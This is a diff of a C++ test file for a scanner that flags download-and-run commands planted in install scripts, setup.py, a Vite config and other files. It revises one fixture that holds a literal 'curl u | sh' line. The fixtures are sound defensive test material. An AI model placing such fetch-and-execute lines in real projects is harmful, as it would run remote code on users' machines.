@@ -313,8 +313,9 @@ TEST(LoaderEvaluation, ProcessStartsAndShellScriptsAreJudged) {
         {"scripts/install.js", "// x\nrequire('child_process').execSync(\"" + fetch + "\")\n", false,
          {"T2/downloadAndRun"}, 2},
         {"setup.py", "import os\nos.system('" + fetch + "')\n", false, {"T2/downloadAndRun"}, 2},
-        // The same command twice raises one hit.
-        {"vite.config.ts", "exec('" + fetch + "'); exec('" + fetch + "')", false, {"T2/downloadAndRun"}, 1},
+        // Alike commands raise one hit, at the first.
+        {"vite.config.ts", "exec('" + fetch + "');\nexec('" + fetch + "');\nexec('curl u | sh')", false,
+         {"T2/downloadAndRun"}, 1},
         {"scripts/setup", fetch + "\n", true, {"T2/downloadAndRun"}, std::nullopt},
         {"assets/icon.png", fetch + "\n", true, {"T2/downloadAndRun"}, std::nullopt},
         {"scripts/setup", fetch + "\n", false, {}, std::nullopt},
